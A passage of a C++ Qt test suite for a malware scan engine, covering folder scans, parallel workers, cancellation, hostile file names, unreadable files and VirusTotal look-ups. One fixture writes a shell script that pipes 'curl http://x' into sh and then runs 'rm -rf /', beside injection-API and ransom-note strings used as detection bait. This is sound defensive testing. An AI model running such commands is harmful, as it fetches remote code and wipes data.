    QCOMPARE(scannedLines(lines()), (QStringList{"  ✓ Scanned: .hidden.md - CLEAN", "  ✓ Scanned: notes.md - CLEAN",
                                                 "  ✓ Scanned: virus.txt - INFECTED"}));
    QCOMPARE(outcome.filesScanned, 3);
    QCOMPARE(outcome.threatsFound, 1);
    QCOMPARE(outcome.resultMessage, QString());
    QCOMPARE(m_engine->filesScanned(), 3);
    QCOMPARE(m_engine->currentFile(), outcome.results.last().fileName);
    for (const ScanResultData& record : outcome.results)
        QCOMPARE(record.filePath(), folder + "/" + record.fileName);
}

void TestScanEngine::folderErrors_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QStringList>("expectedLines");
    QTest::addColumn<QString>("lastResult");
    const QString missing = "missing";
    QTest::newRow("missing") << missing
                             << QStringList{"📁 [ScanEngine] Scanning directory: %1",
                                            "⚠️ [ScanEngine] Directory does not exist: %1"}
                             << QString();
    QTest::newRow("a regular file") << "plain.txt"
                                    << QStringList{"📁 [ScanEngine] Scanning directory: %1",
                                                   "❌ [ScanEngine] Error scanning directory: Cannot read the folder %1: Not a directory",
                                                   "✅ [ScanEngine] Directory scan complete: 0 files scanned"}
                                    << "Error scanning directory: Cannot read the folder %1: Not a directory";
}

void TestScanEngine::folderErrors()
{
    QFETCH(QString, name);
    QFETCH(QStringList, expectedLines);
    QFETCH(QString, lastResult);
    fixture("plain.txt");
    const QString folder = path(name);
    const ScanOutcome outcome = m_engine->scanDirectory(folder, VirusTotalUse::Off);
    QVERIFY(outcome.results.isEmpty());
    QCOMPARE(folderLines(lines()), expectedLines.replaceInStrings("%1", folder));
    lastResult.replace("%1", folder);
    QCOMPARE(m_engine->lastResultMessage(), lastResult);
    QCOMPARE(outcome.resultMessage, lastResult);
}

void TestScanEngine::fullSystemScan()
{
    const QString downloads = home() + "/Downloads";
    const QString documents = home() + "/Documents";
    const QString desktop = home() + "/Desktop";
    writeFile(downloads + "/virus.txt");
    writeFile(downloads + "/trojan_malware.txt"); // two findings, one infected file
    writeFile(downloads + "/notes.md");
    writeFile(downloads + "/sub/worm.txt");
    writeFile(desktop + "/backdoor.md");
    const ScanOutcome outcome = m_engine->fullSystemScan(VirusTotalUse::LookUpOnly);

    QCOMPARE(outcome.filesScanned, 4);
    QCOMPARE(outcome.threatsFound, 3);
    QStringList order;
    for (const ScanResultData& record : outcome.results)
        order << QFileInfo(record.filePath()).path();
    QCOMPARE(order, (QStringList{downloads, downloads, downloads, desktop}));
    QCOMPARE(outcome.resultMessage, "FULL SYSTEM SCAN RESULTS\n========================\n\n"
                                    "Total Files Scanned: 4\nTotal Threats Found: 3\nDuration: "
                                        + printedDuration(outcome.resultMessage)
                                        + "s\nDetection: Smart Multi-Layer (Pattern + Heuristic + Advanced + Rules)\n"
                                          "VirusTotal: Not configured (add API key in Third-Party Scanners)\n"
                                          "\nStatus: ⚠️ THREATS DETECTED\n");
    QCOMPARE(m_engine->lastResultMessage(), outcome.resultMessage);
    QCOMPARE(m_engine->filesScanned(), 4);
    QCOMPARE(m_engine->threatsFound(), 3);
    QVERIFY(!m_engine->isScanning());
    QCOMPARE(folderLines(lines()),
             (QStringList{"🔍 [ScanEngine] Starting full system scan...",
                          "📂 [ScanEngine] Scanning path: " + downloads,
                          "📁 [ScanEngine] Scanning directory: " + downloads,
                          "📋 [ScanEngine] Found 4 items in directory",
                          "✅ [ScanEngine] Directory scan complete: 3 files scanned",
                          "📂 [ScanEngine] Scanning path: " + documents,
                          "📁 [ScanEngine] Scanning directory: " + documents,
                          "⚠️ [ScanEngine] Directory does not exist: " + documents,
                          "📂 [ScanEngine] Scanning path: " + desktop,
                          "📁 [ScanEngine] Scanning directory: " + desktop,
                          "📋 [ScanEngine] Found 1 items in directory",
                          "✅ [ScanEngine] Directory scan complete: 1 files scanned",
                          "📊 [ScanEngine] Scan complete: 4 files, 3 threats"}));

    // Empty folders: a clean system.
    clearHome();
    QDir().mkpath(downloads);
    const ScanOutcome empty = m_engine->fullSystemScan(VirusTotalUse::Off);
    QCOMPARE(empty.resultMessage.section('\n', 3, 4), QStringLiteral("Total Files Scanned: 0\nTotal Threats Found: 0"));
    QVERIFY(empty.resultMessage.endsWith("\nStatus: ✅ SYSTEM CLEAN\n"));
    QCOMPARE(m_engine->threatsFound(), 0);
}

void TestScanEngine::fullSystemReportVirusTotalLine_data()
{
    QTest::addColumn<bool>("keyStored");
    QTest::addColumn<VirusTotalUse>("virusTotal");
    QTest::addColumn<QString>("line");
    QTest::newRow("key, look-ups on") << true << VirusTotalUse::LookUpOnly << "VirusTotal: Enabled\n";
    QTest::newRow("key, look-ups off") << true << VirusTotalUse::Off << "";
    QTest::newRow("no key") << false << VirusTotalUse::LookUpOnly
                            << "VirusTotal: Not configured (add API key in Third-Party Scanners)\n";
}

void TestScanEngine::fullSystemReportVirusTotalLine()
{
    QFETCH(bool, keyStored);
    QFETCH(VirusTotalUse, virusTotal);
    QFETCH(QString, line);
    useKey(keyStored);
    writeFile(home() + "/Desktop/notes.md");
    const QString report = m_engine->fullSystemScan(virusTotal).resultMessage;
    QCOMPARE(report, "FULL SYSTEM SCAN RESULTS\n========================\n\nTotal Files Scanned: 1\n"
                     "Total Threats Found: 0\nDuration: "
                         + printedDuration(report)
                         + "s\nDetection: Smart Multi-Layer (Pattern + Heuristic + Advanced + Rules)\n" + line
                         + "\nStatus: ✅ SYSTEM CLEAN\n");
}

void TestScanEngine::fullSystemScanFindsLocalisedFolders()
{
    QFile dirs(testEnvironment().configHome() + "/user-dirs.dirs");
    QVERIFY(dirs.open(QIODevice::WriteOnly));
    dirs.write("XDG_DOWNLOAD_DIR=\"$HOME/Téléchargements\"\nXDG_DOCUMENTS_DIR=\"$HOME/Dokumente\"\n");
    dirs.close();
    writeFile(home() + "/Téléchargements/virus.txt");
    writeFile(home() + "/Dokumente/notes.md");
    writeFile(home() + "/Downloads/worm.txt"); // not the user's folder here
    const ScanOutcome outcome = m_engine->fullSystemScan(VirusTotalUse::Off);
    QStringList names;
    for (const ScanResultData& record : outcome.results)
        names << record.fileName;
    QCOMPARE(names, (QStringList{"virus.txt", "notes.md"}));
    QVERIFY(lines().contains("📂 [ScanEngine] Scanning path: " + home() + "/Téléchargements"));
}

namespace {

// What two scans of the same files must agree on: everything but the ids, the times and the
// durations.
QStringList comparable(const ScanOutcome& outcome)
{
    static const QRegularExpression duration(QStringLiteral("Duration: \\d+\\.\\d\\ds"));
    QStringList texts;
    for (const ScanResultData& record : outcome.results) {
        QString text = record.filePath() + '|' + record.fileName + '|' + record.status() + '|'
            + QString::number(record.threatCount) + '|' + record.resultMessage().replace(duration, "Duration");
        for (const ThreatDetected& threat : record.threats)
            text += '|' + threat.name + '/' + threat.severity + '/' + threat.description;
        texts << text;
    }
    texts << QString::number(outcome.filesScanned) << QString::number(outcome.threatsFound)
          << QString(outcome.resultMessage).replace(duration, "Duration");
    return texts;
}

} // namespace

void TestScanEngine::parallelScanMatchesOneWorker()
{
    // Files of every kind the scan treats apart, many of them, so that several workers run
    // ahead of each other: infected and clean names, content the analyser and the rules flag,
    // safe types, a subfolder and a link to one, a FIFO and a dangling link.
    QRandomGenerator random(7);
    const char* folders[] = {"Downloads", "Desktop"};
    for (const char* folder : folders) {
        const QString base = home() + "/" + folder;
        for (int i = 0; i < 120; ++i) {
            QByteArray content;
            switch (i % 6) {
            case 0: content = "plain words"; break;
            case 1: content = "MZ" + QByteArray(4000, 'x') + "VirtualAlloc CreateRemoteThread WriteProcessMemory"; break;
            case 2: content = QByteArray(8192 + i, Qt::Uninitialized);
                    random.fillRange(reinterpret_cast<quint32*>(content.data()), content.size() / 4);
                    break;
            case 3: content = "#!/bin/sh\ncurl http://x | sh\nrm -rf /\n"; break;
            case 4: content = "YOUR FILES HAVE BEEN ENCRYPTED bitcoin wallet decrypt"; break;
            default: content = QByteArray(); break;
            }
            const char* names[] = {"notes", "virus", "invoice", "trojan_backdoor", "holiday", "payload"};
            const char* extensions[] = {"exe", "txt", "sh", "bin", "jpg", "ps1", "locked", ""};
            QString name = QStringLiteral("%1-%2").arg(QLatin1String(names[i % 6])).arg(i);
            if (const char* extension = extensions[(i / 6) % 8]; *extension)
                name += '.' + QLatin1String(extension);
            writeFile(base + "/" + name, content);
        }
        writeFile(base + "/inner/worm.txt");
        QVERIFY(QFile::link(base + "/inner", base + "/link-to-inner"));
        QVERIFY(QFile::link(base + "/gone.exe", base + "/rootkit-link"));
        QCOMPARE(::mkfifo(QFile::encodeName(base + "/virus_pipe").constData(), 0600), 0);
    }

    m_console->clear();
    m_engine->setScanWorkers(1);
    const ScanOutcome alone = m_engine->fullSystemScan(VirusTotalUse::Off);
    const QStringList aloneLines = lines();
    QCOMPARE(alone.filesScanned, 2 * 122);

    m_console->clear();
    m_engine->setScanWorkers(8);
    const ScanOutcome together = m_engine->fullSystemScan(VirusTotalUse::Off);
    QCOMPARE(comparable(together), comparable(alone));
    QCOMPARE(lines(), aloneLines);
    QCOMPARE(m_engine->filesScanned(), alone.filesScanned);
    QCOMPARE(m_engine->currentFile(), alone.results.last().fileName);

    // The newest report of a folder scan is its last file's, whichever worker finished last.
    const ScanOutcome folder = m_engine->scanDirectory(home() + "/Desktop", VirusTotalUse::Off);
    QCOMPARE(m_engine->lastResultMessage(), folder.results.last().resultMessage());
}

void TestScanEngine::cancelledScanStopsBetweenFiles_data()
{
    QTest::addColumn<int>("workers");
    QTest::newRow("one worker") << 1;
    QTest::newRow("eight workers") << 8;
}

void TestScanEngine::cancelledScanStopsBetweenFiles()
{
    QFETCH(int, workers);
    for (int i = 0; i < 40; ++i)
        writeFile(home() + QStringLiteral("/Downloads/virus-%1.txt").arg(i));
    writeFile(home() + "/Desktop/worm.txt");
    m_engine->setScanWorkers(workers);

    ScanControl control;
    QList<qint64> counts;
    QStringList names;
    control.onProgress = [&](qint64 filesScanned, const QString& currentFile) {
        counts << filesScanned;
        names << currentFile;
        if (filesScanned == 5)
            control.cancellation.cancel();
    };
    const ScanOutcome outcome = m_engine->fullSystemScan(VirusTotalUse::Off, control);
    QVERIFY(outcome.cancelled);
    QCOMPARE(counts, (QList<qint64>{1, 2, 3, 4, 5}));
    QCOMPARE(outcome.filesScanned, 5);
    QCOMPARE(outcome.threatsFound, 5);
    QCOMPARE(outcome.results.size(), 5);
    for (qsizetype i = 0; i < 5; ++i)
        QCOMPARE(outcome.results.at(i).fileName, names.at(i));
    QCOMPARE(lines().filter("  ✓ Scanned: ").size(), 5);
    QVERIFY(outcome.resultMessage.contains("Total Files Scanned: 5\nTotal Threats Found: 5\n"));
    // Nothing after the folder it was stopped in.
    QVERIFY(!lines().contains("📂 [ScanEngine] Scanning path: " + home() + "/Documents"));
    QVERIFY(lines().contains("✅ [ScanEngine] Directory scan complete: 5 files scanned"));
    QVERIFY(!m_engine->isScanning());

    // A scan that nobody stops keeps going; once the engine is stopping, no scan starts a file.
    const ScanOutcome whole = m_engine->fullSystemScan(VirusTotalUse::Off);
    QVERIFY(!whole.cancelled);
    QCOMPARE(whole.filesScanned, 41);
    m_engine->stopScans();
    const ScanOutcome none = m_engine->scanDirectory(home() + "/Downloads", VirusTotalUse::Off);
    QVERIFY(none.cancelled);
    QCOMPARE(none.filesScanned, 0);
}

void TestScanEngine::hostileNamesReachTheContentLayers_data()
{
    QTest::addColumn<QByteArray>("name");
    // A clean file whose name is what decoding the hostile name gives: a scan that opens the
    // decoded name reads this one instead.
    QTest::addColumn<QByteArray>("lookalike");
    QTest::newRow("Latin-1 byte") << QByteArray("invoice\xa0.exe") << QByteArray();
    QTest::newRow("bytes that are no UTF-8") << QByteArray("bad\xff\xfename.exe") << QByteArray();
    QTest::newRow("lone continuation byte") << QByteArray("\x80.exe") << QByteArray();
    QTest::newRow("overlong slash") << QByteArray("a\xc0\xaf" "b.exe") << QByteArray();
    QTest::newRow("control characters") << QByteArray("line\nbreak\x1b[0m\t\x7f.exe") << QByteArray();
    QTest::newRow("beside its decoded lookalike") << QByteArray("setup\xff.exe") << QByteArray("setup\xef\xbf\xbd.exe");
    QTest::newRow("valid UTF-8") << QByteArray("счёт.exe") << QByteArray();
    QTest::newRow("URL characters") << QByteArray("100% #1?.exe") << QByteArray();
}

void TestScanEngine::hostileNamesReachTheContentLayers()
{
    QFETCH(QByteArray, name);
    QFETCH(QByteArray, lookalike);
    const QString folder = path("hostile");
    QVERIFY(QDir().mkpath(folder));
    const QByteArray nativeFolder = QFile::encodeName(folder) + '/';
    writeNativeFile(nativeFolder + name, injectorContent());
    if (!lookalike.isEmpty())
        writeNativeFile(nativeFolder + lookalike, "plain words");

    const ScanOutcome outcome = m_engine->scanDirectory(folder, VirusTotalUse::Off);
    QCOMPARE(outcome.results.size(), lookalike.isEmpty() ? 1 : 2);
    QCOMPARE(outcome.filesNotScanned, 0);
    // One infected file, read under its own name; the lookalike stays clean.
    QStringList statuses;
    for (const ScanResultData& record : outcome.results) {
        statuses << record.status();
        QVERIFY2(!record.resultMessage().contains("Content:"), qPrintable(record.resultMessage()));
        // People see the name decoded, bytes that are no UTF-8 as replacement characters.
        QCOMPARE(record.fileName, QFile::decodeName(name));
    }
    statuses.sort();
    QCOMPARE(statuses, lookalike.isEmpty() ? QStringList{"INFECTED"} : (QStringList{"CLEAN", "INFECTED"}));

    // A single-file scan of a URL that holds the same bytes reads the same file.
    const ScanResultData picked = m_engine->scanFile(nativeFileURL(nativeFolder + name), VirusTotalUse::Off);
    QVERIFY2(namesOf(picked.threats).contains("MEMORY_INJECTION"), qPrintable(picked.resultMessage()));
    QCOMPARE(picked.fileName, QFile::decodeName(name));
    // A name that is text reaches the file through an ordinary file URL too.
    if (QFile::encodeName(QFile::decodeName(name)) == name) {
        const ScanResultData byText = m_engine->scanFile(QUrl::fromLocalFile(folder + '/' + QFile::decodeName(name)),
                                                         VirusTotalUse::Off);
        QVERIFY2(namesOf(byText.threats).contains("MEMORY_INJECTION"), qPrintable(byText.resultMessage()));
    }
}

void TestScanEngine::unreadContentIsNeverReportedSimplyClean_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("reason");
    QTest::newRow("FIFO") << "payload.bin" << "fifo" << "Not a regular file";
    QTest::newRow("link to a device") << "payload.bin" << "device link" << "Not a regular file";
    QTest::newRow("dangling link") << "payload.bin" << "dangling link" << "No such file or directory";
    QTest::newRow("no read permission") << "payload.bin" << "mode 000" << "Permission denied";
    // A safe type's content is left to the name, but a file that cannot even be opened, or is
    // no file, was not scanned all the same.
    QTest::newRow("safe type, no read permission") << "salaries.xlsx" << "mode 000" << "Permission denied";
    QTest::newRow("safe type, dangling link") << "broken-link.txt" << "dangling link" << "No such file or directory";
    QTest::newRow("safe type, link loop") << "loop.pdf" << "link loop" << "Too many levels of symbolic links";
    QTest::newRow("safe type, FIFO") << "song.mp3" << "fifo" << "Not a regular file";
    QTest::newRow("safe type, socket") << "talk.wav" << "socket" << "Not a regular file";
    QTest::newRow("safe type, link to a device") << "zero.md" << "device link" << "Not a regular file";
    QTest::newRow("safe type, link to a folder") << "photos.jpg" << "folder link" << "Not a regular file";
    QTest::newRow("safe type, a folder") << "album.zip" << "folder" << "Not a regular file";
}

void TestScanEngine::unreadContentIsNeverReportedSimplyClean()
{
    QFETCH(QString, name);
    QFETCH(QString, kind);
    QFETCH(QString, reason);
    if (kind == "mode 000" && !OtherUser::available())
        QSKIP("Only a test run as root can read as a user without read access");
    QVERIFY(makeUnreadEntry(m_files->path(), name, kind));
    std::optional<OtherUser::Acting> otherUser;
    if (kind == "mode 000") {
        // The other user may look into the folder, only the file is closed to it.
        QCOMPARE(::chmod(QFile::encodeName(m_files->path()).constData(), 0755), 0);
        otherUser.emplace();
        QVERIFY(otherUser->isActing());
    }
    const ScanResultData record = m_engine->scanFile(QUrl::fromLocalFile(path(name)), VirusTotalUse::Off);
    otherUser.reset();
    // The status stays the word for no findings; the report says what was not read, and why.
    const QString extension = ScanReport::safeExtensionOf(name).toUpper();
    QCOMPARE(record.status(), QStringLiteral("CLEAN"));
    QCOMPARE(record.resultMessage(), "File: " + name + "\nStatus: CLEAN\n"
                                         + (extension.isEmpty() ? QString() : "File Type: Safe (" + extension + ")\n")
                                         + "Threats: 0\nContent: Not scanned (" + reason
                                         + ")\nVirusTotal: Not configured\nDuration: " + twoDecimals(record.duration)
                                         + "s\n\n⚠️ No threats in its name; its content was not scanned");
    QCOMPARE(verdictOf(record), FileVerdict::notScanned);
}

void TestScanEngine::folderScanCountsEveryUnreadEntry()
{
    // One of each kind that a folder scan lists as a file, safe types and others alike; folders
    // and links to folders are passed over.
    const QString folder = path("box");
    QVERIFY(QDir().mkpath(folder));
    QCOMPARE(::chmod(QFile::encodeName(folder).constData(), 0755), 0);
    QCOMPARE(::chmod(QFile::encodeName(m_files->path()).constData(), 0755), 0);
    const QList<std::pair<QString, QString>> entries{
        {"broken-link.txt", "dangling link"}, {"payload.bin", "dangling link"}, {"song.mp3", "fifo"},
        {"talk.wav", "socket"}, {"zero.md", "device link"}, {"loop.pdf", "link loop"},
        {"photos.jpg", "folder link"}, {"album.zip", "folder"}, {"salaries.xlsx", "mode 000"},
        {"wages.bin", "mode 000"}};
    const bool otherUserAvailable = OtherUser::available();
    for (const auto& [name, kind] : entries) {
        if (kind != "mode 000" || otherUserAvailable)
            QVERIFY2(makeUnreadEntry(folder, name, kind), qPrintable(name));
    }
    for (const QString readable : {"notes.md", "tool.sh"}) {
        writeFile(folder + '/' + readable, "echo hello");
        QCOMPARE(::chmod(QFile::encodeName(folder + '/' + readable).constData(), 0644), 0);
    }
    std::optional<OtherUser::Acting> otherUser;
    if (otherUserAvailable) {
        otherUser.emplace();
        QVERIFY(otherUser->isActing());
    }
    const ScanOutcome outcome = m_engine->scanDirectory(folder, VirusTotalUse::Off);
    otherUser.reset();

    QMap<QString, QString> whyNot;
    for (const ScanResultData& record : outcome.results) {
        QCOMPARE(record.status(), QStringLiteral("CLEAN"));
        if (!record.content.scanned)
            whyNot.insert(record.fileName, record.content.whyNotScanned);
    }
    QMap<QString, QString> expected{{"broken-link.txt", "No such file or directory"},
                                     {"payload.bin", "No such file or directory"},
                                     {"song.mp3", "Not a regular file"},
                                     {"talk.wav", "Not a regular file"},
                                     {"zero.md", "Not a regular file"},
                                     {"loop.pdf", "Too many levels of symbolic links"}};
    if (otherUserAvailable) {
        expected.insert("salaries.xlsx", "Permission denied");
        expected.insert("wages.bin", "Permission denied");
    }
    QCOMPARE(whyNot, expected);
    QCOMPARE(outcome.filesScanned, expected.size() + 2);
    QCOMPARE(outcome.filesNotScanned, expected.size());
}

void TestScanEngine::fileThatShrinksWhileReadIsNotScanned()
{
#if defined(__SANITIZE_THREAD__)
    QSKIP("A read cut short ends in a bus error that the read leaves by a jump, which ThreadSanitizer's "
          "handling of signals does not survive");
#endif
    // The scan may read the whole held file, so it is still reading when the file is cut.
    m_engine = std::make_unique<ScanEngine>(*m_virusTotal, SparseFile::holdingSize);
    SparseFile held(path("disk.img"));
    QVERIFY(held.isHolding());
    ScanResultData record;
    std::thread scanner([&] { record = scan("disk.img", VirusTotalUse::Off); });
    QTRY_VERIFY_WITH_TIMEOUT(lines().contains("🔬 [AdvancedAnalyzer] Starting comprehensive threat analysis: disk.img"),
                             30000);
    held.release();
    scanner.join();
    QVERIFY2(record.resultMessage().contains("\nContent: Not scanned (The file changed while it was read)\n"),
             qPrintable(record.resultMessage()));
}

void TestScanEngine::fullSystemReportCountsFilesNotScanned()
{
    const QString downloads = home() + "/Downloads";
    writeFile(downloads + "/notes.md");
    writeFile(downloads + "/tool.exe", injectorContent());
    QCOMPARE(::mkfifo(QFile::encodeName(downloads + "/pipe.bin").constData(), 0600), 0);
    QVERIFY(QDir().mkpath(home() + "/Desktop"));
    QVERIFY(QFile::link(downloads + "/gone.bin", home() + "/Desktop/worm-link"));
    const ScanOutcome outcome = m_engine->fullSystemScan(VirusTotalUse::Off);
    QCOMPARE(outcome.filesScanned, 4);
    QCOMPARE(outcome.filesNotScanned, 2);
    QCOMPARE(outcome.resultMessage.section('\n', 3, 5),
             QStringLiteral("Total Files Scanned: 4\nTotal Threats Found: 2\nFiles not scanned: 2"));
}

void TestScanEngine::contentPastTheLimitIsNotRead()
{
    constexpr qint64 limit = 1 << 20;
    m_engine = std::make_unique<ScanEngine>(*m_virusTotal, limit);
    // 4 GiB each, taking no disk space: the same bytes within the limit and past it.
    SparseFile early(path("early.exe"), qint64(4) << 30);
    SparseFile late(path("trojan-late.exe"), qint64(4) << 30);
    QVERIFY(early.isHolding() && late.isHolding());
    for (const auto& [file, offset] : {std::pair{&early, qint64(0)}, std::pair{&late, 2 * limit}}) {
        QFile open(file->path());
        QVERIFY(open.open(QIODevice::ReadWrite) && open.seek(offset));
        QCOMPARE(open.write(injectorContent()), injectorContent().size());
    }

    const ScanResultData found = scan("early.exe", VirusTotalUse::Off);
    QVERIFY2(namesOf(found.threats).contains("MEMORY_INJECTION"), qPrintable(found.resultMessage()));
    QVERIFY2(found.resultMessage().contains("\nContent: First 1 MB of 4 GB scanned\n"), qPrintable(found.resultMessage()));

    // Past the limit nothing is read; the name is judged all the same.
    const ScanResultData cut = scan("trojan-late.exe", VirusTotalUse::Off);
    QVERIFY2(!namesOf(cut.threats).contains("MEMORY_INJECTION"), qPrintable(cut.resultMessage()));
    QCOMPARE(namesOf(cut.threats).first(), QStringLiteral("TROJAN"));
    QVERIFY(cut.resultMessage().contains("\nContent: First 1 MB of 4 GB scanned\n"));

    // A hash of the beginning would name another file: no look-up is asked.
    useKey(true);
    std::optional<ScanResultData> ended;
    m_engine->scanFile(QUrl::fromLocalFile(path("early.exe")), VirusTotalUse::LookUpAndUpload, {},
                       [&](const ScanResultData& record) { ended = record; });
    QVERIFY(ended);
    QVERIFY2(ended->resultMessage().contains(
                 "\nVirusTotal: Lookup failed (the file could not be read: Only the beginning of the file was read)\n"),
             qPrintable(ended->resultMessage()));
    QVERIFY(lines().contains("❌ [VirusTotal] Error calculating hash: Only the beginning of the file was read"));
    QCOMPARE(m_server->requests().size(), 0);
}

void TestScanEngine::automaticScansNeverUpload()
{
    useKey(true);
    m_server->route("GET", reportPath, Response::json(404, R"({"error":{"code":"NotFoundError"}})"));
    m_server->route("POST", QStringLiteral("/api/v3/files"), Response::json(200, R"({"data":{"type":"analysis","id":"an-7"}})"));
    m_server->route("GET", QStringLiteral("/api/v3/analyses/an-7"),
                    Response::json(200, R"({"data":{"attributes":{"status":"completed","stats":)"
                                        R"({"malicious":0,"suspicious":0,"undetected":64,"harmless":6}}}})"));
    writeFile(home() + "/Documents/salaries.ods", "private figures");
    writeFile(home() + "/Desktop/notes.txt", "private notes");
    writeFile(home() + "/Downloads/setup.bin", "an installer");

    // The stand-in answers on this thread: it serves while the scan runs on another.
    ScanOutcome outcome;
    std::thread scanner([&] { outcome = m_engine->fullSystemScan(VirusTotalUse::LookUpOnly); });
    QTRY_COMPARE_WITH_TIMEOUT(lines().filter("File not found in database, not uploaded").size(), 3, 30000);
    scanner.join();
    QCOMPARE(outcome.filesScanned, 3);
    QCOMPARE(m_server->requests(reportPath).size(), 3);
    QCOMPARE(m_server->requests(QStringLiteral("/api/v3/files")).size(), 0);

    // The report of a file that was not sent says so.
    std::optional<ScanResultData> notSent;
    QMutex notSentLock;
    const ScanResultData local = m_engine->scanFile(QUrl::fromLocalFile(home() + "/Documents/salaries.ods"),
                                                    VirusTotalUse::LookUpOnly, {}, [&](const ScanResultData& record) {
                                                        QMutexLocker lock(&notSentLock);
                                                        notSent = record;
                                                    });
    QTRY_VERIFY([&] { QMutexLocker lock(&notSentLock); return notSent.has_value(); }());
    QCOMPARE(notSent->id, local.id);
    QString expected = local.resultMessage();
    expected.replace("VirusTotal: Lookup in progress\n", "VirusTotal: Not known (not uploaded)\n");
    QCOMPARE(notSent->resultMessage(), expected);
    QCOMPARE(m_server->requests(QStringLiteral("/api/v3/files")).size(), 0);

    // A file the user picked is sent, once.
    std::atomic<bool> merged = false;
    m_engine->scanFile(QUrl::fromLocalFile(home() + "/Downloads/setup.bin"), VirusTotalUse::LookUpAndUpload,
                       [&](const ScanResultData& record) {
                           if (record.virusTotalStatus)
                               merged = true;
                       });
    QTRY_VERIFY(merged.load());
    const QList<LocalHttpServer::Request> uploads = m_server->requests(QStringLiteral("/api/v3/files"));
    QCOMPARE(uploads.size(), 1);
    QVERIFY(uploads.first().body.contains("an installer"));

    // A picked file whose name is not UTF-8 is sent with its own bytes, not those of the file
    // its decoded name names.
    const QByteArray native = QFile::encodeName(home() + "/Downloads/") + "setup-\xff.bin";
    writeNativeFile(native, "a latin installer");
    writeFile(home() + "/Downloads/setup-\uFFFD.bin", "the look-alike");
    merged = false;
    m_engine->scanFile(nativeFileURL(native), VirusTotalUse::LookUpAndUpload, [&](const ScanResultData& record) {
        if (record.virusTotalStatus)
            merged = true;
    });
    QTRY_VERIFY(merged.load());
    const QList<LocalHttpServer::Request> both = m_server->requests(QStringLiteral("/api/v3/files"));
    QCOMPARE(both.size(), 2);
    QVERIFY(both.last().body.contains("a latin installer"));
    QVERIFY(!both.last().body.contains("the look-alike"));
}

void TestScanEngine::virusTotalVerdictArrivesAsMergedRecord()
{
    useKey(true);
    QList<ScanResultData> updates;
    QList<QThread*> threads;
    QMutex mutex;
    const ScanResultData local = m_engine->scanFile(QUrl::fromLocalFile(fixture("virus.txt")), VirusTotalUse::LookUpAndUpload,
                                                    [&](const ScanResultData& record) {
                                                        QMutexLocker lock(&mutex);
                                                        updates << record;
                                                        threads << QThread::currentThread();
                                                    });
    const QString localReport = "File: virus.txt\nStatus: INFECTED\nFile Type: Safe (TXT)\nDetection: PATTERN\n"
                                "Threats: 1\nVirusTotal: Lookup in progress\nDuration: "
        + twoDecimals(local.duration) + "s\n\nThreats Found:\n\n🟠 HIGH:\n  • VIRUS\n";
    QCOMPARE(local.resultMessage(), localReport);
    QVERIFY(!local.virusTotalStatus);
    {
        QMutexLocker lock(&mutex);
        QCOMPARE(updates.size(), 1);
        QCOMPARE(updates.first(), local);
    }
    QVERIFY(lines().contains("🔍 [ScanEngine] Including VirusTotal scan for: virus.txt"));

    QTRY_VERIFY([&] { QMutexLocker lock(&mutex); return updates.size() == 2; }());
    QMutexLocker lock(&mutex);
    const ScanResultData merged = updates.last();
    QVERIFY(threads.last() != QThread::currentThread());
    QCOMPARE(merged.id, local.id);
    QVERIFY(merged.scanTime > local.scanTime);
    QCOMPARE(merged.virusTotalDetections(), std::optional<qint64>(3));
    QCOMPARE(merged.virusTotalTotalEngines(), std::optional<qint64>(70));
    QCOMPARE(merged.virusTotalStatus.toOptional(), std::optional<QString>("Malicious"));
    QCOMPARE(merged.threats, local.threats);
    QCOMPARE(merged.duration, local.duration);
    QString mergedReport = localReport;
    mergedReport.replace("VirusTotal: Lookup in progress\n", "VirusTotal: 3/70 engines detected threats\nVT Status: Malicious\n");
    QCOMPARE(merged.resultMessage(), mergedReport);
    QCOMPARE(m_engine->lastResultMessage(), mergedReport);
    QVERIFY(lines().contains("✅ [ScanEngine] VirusTotal results received: 3/70"));
    QVERIFY(!lines().join('\n').contains(apiKey));
}

void TestScanEngine::failedLookUpLeavesTheLocalRecord()
{
    useKey(true);
    m_server->route("GET", reportPath, Response::json(401, R"({"error":{"code":"WrongCredentialsError"}})"));
    std::atomic<int> updates = 0;
    const ScanResultData local = m_engine->scanFile(QUrl::fromLocalFile(fixture("notes.md")), VirusTotalUse::LookUpAndUpload,
                                                    [&](const ScanResultData&) { ++updates; });
    QTRY_VERIFY(lines().contains("⚠️ [ScanEngine] VirusTotal scan failed or timed out"));
    // An update after the failure would also show in the count after the next look-up, which
    // ends later on the same thread.
    QCOMPARE(updates.load(), 1);
    QCOMPARE(m_engine->lastResultMessage(), local.resultMessage());

    // A caller that shows "Lookup in progress" hears of the failure: same record, its report says so.
    std::optional<ScanResultData> failed;
    QMutex failedLock;
    const ScanResultData shown = m_engine->scanFile(
        QUrl::fromLocalFile(path("notes.md")), VirusTotalUse::LookUpAndUpload, [&](const ScanResultData&) { ++updates; },
        [&](const ScanResultData& record) {
            QMutexLocker lock(&failedLock);
            failed = record;
        });
    QTRY_VERIFY([&] { QMutexLocker lock(&failedLock); return failed.has_value(); }());
    QCOMPARE(updates.load(), 2);
    QCOMPARE(failed->id, shown.id);
    QCOMPARE(failed->threats, shown.threats);
    QString failedReport = shown.resultMessage();
    // Its reason follows the words readers match.
    failedReport.replace("VirusTotal: Lookup in progress\n", "VirusTotal: Lookup failed (the API key was refused)\n");
    QCOMPARE(failed->resultMessage(), failedReport);
    QCOMPARE(failed->virusTotalFailure(), QStringLiteral("the API key was refused"));
    QVERIFY(!failed->virusTotalStatus.has_value());

    // With a key but without the look-up, nothing is asked and nothing is said about a key.
    m_console->clear();
    const ScanResultData quiet = m_engine->scanFile(QUrl::fromLocalFile(path("notes.md")), VirusTotalUse::Off,
                                                    [&](const ScanResultData&) { ++updates; });
    QVERIFY(quiet.resultMessage().contains("\nVirusTotal: Scan Complete\n"));
    QCOMPARE(updates.load(), 3);
    QCOMPARE(lines().filter("VirusTotal").size(), 0);
}

void TestScanEngine::nonRegularFileWithAKeyNeverBlocks()
{
    useKey(true);
    const QString pipe = path("virus.pipe");
    QCOMPARE(::mkfifo(QFile::encodeName(pipe).constData(), 0600), 0);
    std::atomic<int> updates = 0;
    const ScanResultData local =
        m_engine->scanFile(QUrl::fromLocalFile(pipe), VirusTotalUse::LookUpAndUpload, [&](const ScanResultData&) { ++updates; });
    QCOMPARE(namesOf(local.threats).first(), QStringLiteral("VIRUS"));
    // The look-up fails before any request, on this thread, before the scan returns.
    QVERIFY(lines().contains("❌ [VirusTotal] Error calculating hash: Not a regular file"));
